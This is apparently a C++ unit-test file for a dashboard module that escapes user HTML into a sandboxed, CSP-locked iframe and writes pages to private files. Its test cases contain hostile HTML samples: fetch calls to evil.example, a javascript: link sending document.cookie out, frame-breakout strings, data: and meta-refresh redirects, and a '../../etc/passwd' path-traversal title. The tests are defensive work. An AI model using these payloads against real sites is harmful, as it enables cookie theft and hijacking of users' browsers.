#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <cstring>
#include <regex>
#include <unordered_set>

#include "core/fs.hpp"
#include "core/text.hpp"
#include "support/test_folder.hpp"
#include "views/model/dashboards/dashboards.hpp"

namespace dashboards_state_test {

namespace {

namespace dash = state::dashboards;
namespace fs = std::filesystem;

constexpr std::string_view kPolicy = R"(<meta http-equiv="Content-Security-Policy" content="default-src 'none'">)";
constexpr std::string_view kGuardStart = "<script>for(const n of [";

// The inner document as the wrapper carries it, unescaped again.
std::string inner_of(const std::string& wrapper) {
  const auto from = wrapper.find(" srcdoc=\"") + 9;
  const auto to = wrapper.rfind("\"></iframe>");
  std::string s = wrapper.substr(from, to - from);
  const std::pair<const char*, const char*> entities[] = {
      {"&lt;", "<"}, {"&gt;", ">"}, {"&quot;", "\""}, {"&#39;", "'"}, {"&amp;", "&"}};
  for (auto [entity, ch] : entities) {
    for (auto at = s.find(entity); at != std::string::npos; at = s.find(entity, at + 1)) s.replace(at, std::strlen(entity), ch);
  }
  return s;
}

TEST(DashboardPages, OnlyPagesThatDeclareTheirPolicyPass) {
  const std::string late = std::string(dash::kPolicyWindow - 10, ' ') + std::string(kPolicy);
  struct Case {
    std::string html;
    bool passes;
  };
  const Case cases[] = {
      {std::string(kPolicy) + "<p>hi</p>", true},
      {"<META HTTP-EQUIV=\"CONTENT-SECURITY-POLICY\" content=\"x\">", true},
      {"<p>no policy</p><script>fetch('https://evil.example')</script>", false},
      {"<meta http-equiv='content-security-policy' content='x'>", false},  // the marker's quotes are fixed
      {late, false},                                                         // starts inside, ends beyond the window
      {"<!-- <meta http-equiv=\"content-security-policy\" --> \xff\xfe", true},
      {"", false},
  };
  for (const auto& c : cases) EXPECT_EQ(dash::declares_policy(c.html), c.passes) << c.html.substr(0, 80);
}

TEST(DashboardPages, TheGuardGoesAfterTheDoctypeAndAPolicyThatStandsFirst) {
  struct Case {
    std::string html;
    std::string before_guard;  // what the inner document holds ahead of the guard script
  };
  const std::string doctype = "<!DOCTYPE html>";
  const Case cases[] = {
      {"\xEF\xBB\xBF \n" + doctype + "\n  " + std::string(kPolicy) + "<p>x</p>",
       "\xEF\xBB\xBF \n" + doctype + "\n  " + std::string(kPolicy)},
      {doctype + "<title>t</title>" + std::string(kPolicy), doctype},
      {"<p>first</p>" + std::string(kPolicy), ""},
      // A doctype left open ends at the policy's ">", so the policy counts as part of it.
      {"<!doctype html" + std::string(kPolicy) + "<p>", "<!doctype html" + std::string(kPolicy)},
  };
  for (const auto& c : cases) {
    const std::string inner = inner_of(dash::wrap_page("t", c.html));
    ASSERT_EQ(inner.find(kGuardStart), c.before_guard.size()) << c.html;
    EXPECT_EQ(inner.substr(0, c.before_guard.size()), c.before_guard);
  }
}

TEST(DashboardPages, HostileTitlesAndPagesStayInsideTheSandbox) {
  const std::string title = R"(Q3 "</title><script>alert(1)</script>' & more)";
  const std::string page = std::string(kPolicy) + R"("></iframe><script>parent.location='https://evil.example'</script>)";
  const std::string wrapper = dash::wrap_page(title, page);
  // The only script the wrapper document itself carries is none: everything the page holds is
  // inside the escaped srcdoc of a frame sandboxed to scripts alone.
  const auto srcdoc = wrapper.find(" srcdoc=\"");
  EXPECT_EQ(wrapper.find("<script"), std::string::npos);
  EXPECT_EQ(wrapper.find("</iframe>"), wrapper.rfind("</iframe>"));
  EXPECT_EQ(wrapper.find("\"", srcdoc + 9), wrapper.rfind("\"></iframe>"));
  EXPECT_NE(wrapper.find(R"(<iframe sandbox="allow-scripts" allow="" referrerpolicy="no-referrer")"), std::string::npos);
  EXPECT_NE(wrapper.find("connect-src 'none'"), std::string::npos);
  const std::string escaped_title = "Q3 &quot;&lt;/title&gt;&lt;script&gt;alert(1)&lt;/script&gt;&#39; &amp; more";
  EXPECT_NE(wrapper.find("<title>" + escaped_title + "</title>"), std::string::npos);
  EXPECT_NE(wrapper.find("title=\"" + escaped_title + "\""), std::string::npos);
  const std::string inner = inner_of(wrapper);
  EXPECT_TRUE(inner.starts_with(std::string(kPolicy) + std::string(kGuardStart)));
  EXPECT_TRUE(inner.ends_with(page.substr(kPolicy.size())));
}

// Whatever a page with a policy holds (links and frames to javascript: and data: addresses, a
// redirect, a base address, attempts to close the frame, bytes that are not UTF-8, a very large
// page), the wrapper is the fixed document with the page only as escaped text in the sandboxed
// frame: no character of the page can end the attribute or start markup of the wrapper's own.
TEST(DashboardPages, HostilePagesOnlyEverLiveEscapedInTheSandboxedFrame) {
  const std::string policy(kPolicy);
  const std::string cases[] = {
      R"(<a href="javascript:parent.location='https://evil.example/?'+document.cookie">open</a>)",
      R"x(<a href="JaVaScRiPt:top.location='https://evil.example'">x</a><iframe src="javascript:alert(1)"></iframe>)x",
      R"(<iframe src="data:text/html;base64,PHNjcmlwdD50b3AubG9jYXRpb249J2h0dHBzOi8vZXZpbC5leGFtcGxlJzwvc2NyaXB0Pg=="></iframe>)",
      R"x(<img src="data:image/svg+xml,<svg onload=alert(1)>"><object data="data:text/html,x"></object>)x",
      R"(<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">)",
      R"x("></iframe></body></html><script>fetch('https://evil.example')</script><iframe srcdoc=")x",
      "<p>\xc3\x28 \xff\xfe \xed\xa0\x80 \xf4\x90\x80\x80 trailing \xe2\x82</p>",
      std::string("<p>nul \0 byte</p>", 17),
      "<p>" + std::string(8 << 20, 'x') + "</p>",
  };
  const std::string head = "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><meta http-equiv=\"Content-Security-Policy\" "
                           "content=\"default-src 'none'; script-src 'unsafe-inline'; style-src 'unsafe-inline'; img-src "
                           "data: blob:; font-src data:; media-src data: blob:; connect-src 'none'; frame-src 'none'; "
                           "worker-src 'none'; object-src 'none'; form-action 'none'; base-uri 'none'\">";
  for (const auto& body : cases) {
    const std::string page = policy + body;
    const std::string wrapper = dash::wrap_page("t", page);
    const std::string label = body.substr(0, 60);
    EXPECT_TRUE(core::is_valid_utf8(wrapper)) << label;
    EXPECT_TRUE(wrapper.starts_with(head)) << label;
    EXPECT_TRUE(wrapper.ends_with("\"></iframe></body></html>")) << label;
    const auto from = wrapper.find(" srcdoc=\"") + 9;
    const auto to = wrapper.size() - std::string_view("\"></iframe></body></html>").size();
    const std::string_view attribute = std::string_view(wrapper).substr(from, to - from);
    EXPECT_EQ(attribute.find_first_of("<>\"'"), std::string_view::npos) << label;
    // The frame keeps the page, the invalid bytes replaced, behind the guard.
    EXPECT_TRUE(inner_of(wrapper).starts_with(policy + std::string(kGuardStart))) << label;
    EXPECT_TRUE(inner_of(wrapper).ends_with(core::lossy_utf8(body))) << label;
  }
}

TEST(DashboardPages, FileNamesAreSlugsOfTheTitle) {
  struct Case {
    std::string title;
    std::string slug;
  };
  const Case cases[] = {
      {"Q3 report.final", "Q3-report-final"},
      {"  !!!  ", "dashboard"},
      {"../../etc/passwd", "etcpasswd"},
      {"a  - b", "a--b"},  // a dash of the title is kept even after one made from a blank
      {"a_b . c", "a_b-c"},
      {"Café au lait", "Caf-au-lait"},
      {std::string(100, 'x'), std::string(60, 'x')},
      {"end. ", "end"},
      {"plan\u3000b\u00a0c", "plan-b-c"},  // blanks of other scripts are blanks too
      {"\u2003title\u2003", "title"},
  };
  for (const auto& c : cases) EXPECT_EQ(dash::page_file_name(c.title, "0a1b2c3d"), c.slug + "-0a1b2c3d.html") << c.title;
}

TEST(DashboardPages, PagesAreWrittenToNewPrivateFilesAndRefusedOnesNotAtAll) {
  const test_support::TestFolder made("vasdel-dash-test");
  const fs::path& root = made.path;
  const std::string page = std::string(kPolicy) + "<p>ok</p>";

  auto refused = dash::prepare_page_in(root, "x", "<p>no policy</p>");
  ASSERT_FALSE(refused);
  EXPECT_EQ(refused.error().message(), dash::kNoPolicyText);
  EXPECT_TRUE(fs::is_empty(root));

  auto first = dash::prepare_page_in(root, "Release health", page);
  auto second = dash::prepare_page_in(root, "Release health", page);
  ASSERT_TRUE(first && second);
  EXPECT_NE(*first, *second);
  EXPECT_EQ(first->parent_path(), second->parent_path());
  EXPECT_TRUE(std::regex_match(first->parent_path().filename().string(), std::regex("vasdel-pages-[0-9a-f]{16}")));
  EXPECT_TRUE(std::regex_match(first->filename().string(), std::regex("Release-health-[0-9a-f]{8}\\.html")));
  struct stat st {};
  ASSERT_EQ(::stat(first->parent_path().c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0700);
  ASSERT_EQ(::stat(first->c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600);
  EXPECT_EQ(*core::read_file(*first), dash::wrap_page("Release health", page));

  // A folder that went away is made again; a link planted in its place is not followed.
  const fs::path folder = first->parent_path();
  fs::remove_all(folder);
  const fs::path elsewhere = root / "elsewhere";
  fs::create_directories(elsewhere);
  fs::create_directory_symlink(elsewhere, folder);
  auto third = dash::prepare_page_in(root, "t", page);
  ASSERT_TRUE(third);
  EXPECT_NE(third->parent_path(), folder);
  EXPECT_TRUE(fs::is_empty(elsewhere));
}

TEST(DashboardPages, UpdatedLabels) {
  const std::int64_t now = 1765929600000;
  constexpr std::int64_t kMin = 60'000;
  struct Case {
    std::int64_t ago;
    std::string label;
  };
  const Case cases[] = {
      {0, "Updated just now"},
      {5 * kMin, "Updated 5m ago"},
      {3 * 60 * kMin, "Updated 3h ago"},
      {2 * 24 * 60 * kMin, "Updated 2d ago"},
  };
  for (const auto& c : cases) EXPECT_EQ(dash::format_updated_label(now - c.ago, now), c.label) << c.ago;
  // Older than five weeks: a date, without " ago".
  const std::string dated = dash::format_updated_label(now - 60LL * 24 * 60 * kMin, now);
  EXPECT_TRUE(dated.starts_with("Updated ")) << dated;
  EXPECT_FALSE(dated.ends_with(" ago")) << dated;
}

records::Dashboard dashboard_of(std::string id, std::string title, std::int64_t created) {
  records::Dashboard r;
  r.id = std::move(id);
  r.title = std::move(title);
  r.created_at = created;
  return r;
}

TEST(DashboardPages, DashboardsSortPinnedThenNewestThenTitleBytes) {
  const std::unordered_set<std::string_view> pinned = {"old"};
  EXPECT_TRUE(dash::dashboard_sorts_before(dashboard_of("old", "x", 1), dashboard_of("new", "y", 100), pinned));
  EXPECT_FALSE(dash::dashboard_sorts_before(dashboard_of("old", "x", 1), dashboard_of("new", "y", 100), {}));
  EXPECT_TRUE(dash::dashboard_sorts_before(dashboard_of("1", "Alpha", 5), dashboard_of("2", "alpha", 5), {}));
  EXPECT_TRUE(dash::dashboard_sorts_before(dashboard_of("1", "Plan", 5), dashboard_of("2", "Plans", 5), {}));
  EXPECT_FALSE(dash::dashboard_sorts_before(dashboard_of("1", "Plan", 5), dashboard_of("2", "Plan", 5), {}));
}

TEST(DashboardPages, TheSidebarListFiltersAndOrders) {
  const std::vector<records::Dashboard> all = {dashboard_of("a", "Alpha", 1), dashboard_of("b", "Beta", 3), dashboard_of("c", "Gamma", 3),
                                               dashboard_of("p", "Pinned old", 0)};
  auto ids = [](const dash::FilteredDashboards& f) {
    std::string out;
    for (const auto& x : f.shown) out += x.id;
    return out;
  };
  EXPECT_EQ(ids(dash::filter_and_order(all, {"p"}, "", false)), "pbca");
  EXPECT_EQ(ids(dash::filter_and_order(all, {}, "  ALP ", false)), "a");
  // Titles and search text are lower-cased in full, not only their ASCII letters.
  const std::vector<records::Dashboard> accented = {dashboard_of("e", "Été", 1), dashboard_of("o", "\u00d6L", 2), dashboard_of("x", "Other", 3)};
  EXPECT_EQ(ids(dash::filter_and_order(accented, {}, "été", false)), "e");
  EXPECT_EQ(ids(dash::filter_and_order(accented, {}, " \u00f6l", false)), "o");
  struct Case {
    bool empty_workspace;
    std::string search;
    bool flag;
    bool shown;
  };
  const Case cases[] = {
      {true, "", true, true}, {true, "x", true, false}, {true, "", false, false},
      {false, "zzz", true, false}, {false, "", false, true},
  };
  for (const auto& c : cases)
    EXPECT_EQ(dash::filter_and_order(c.empty_workspace ? std::vector<records::Dashboard>{} : all, {}, c.search, c.flag)
                  .show_section,
              c.shown)
        << c.empty_workspace << " '" << c.search << "' " << c.flag;
}

}  // namespace

}  // namespace dashboards_state_test
